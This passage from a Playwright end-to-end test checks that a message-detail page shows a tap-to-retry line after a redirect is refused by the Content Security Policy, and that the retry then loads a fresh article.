                code: 1,
                data: { id, post_title: '重定向之后', post_content: '<p>正文</p>' },
              }),
            }),
      )
      // The promise is created before the page loads, so the refusal cannot slip by unheard.
      // Further messages do no harm, since a promise resolves once.
      const refused = new Promise<void>((resolve) =>
        page.on('console', (m) => {
          if (m.text().includes('connect-src')) resolve()
        }),
      )
      await seed(page, returningUser({ sim: { interstitial: 'fail' } }))
      await page.goto(`/?type=works&pushid=${id}`)
      const screen = page.locator('[data-page="message"]')
      // Waiting for the refusal ties the failed load to the policy; otherwise an address that
      // simply does not answer would look the same on the screen.
      await refused
      await expect(screen.locator('header h1')).toHaveText('消息详情')
      // An ordinary failure: the failed line, and a tap on it asks again.
      const failed = screen.getByRole('button', { name: '网络不给力，轻点重试' })
      await expect(failed).toBeVisible()
      // The flag has to change before the tap, or the repeated request would be redirected and
      // refused again.
      moved = false
      await failed.click()
      // The new title proves that the tap sent a fresh request and that the earlier failure was
      // not kept.
      await expect(screen.locator('.article__title')).toHaveText('重定向之后')
      await expect(screen.getByText('正文')).toBeVisible()
    })
  })
})
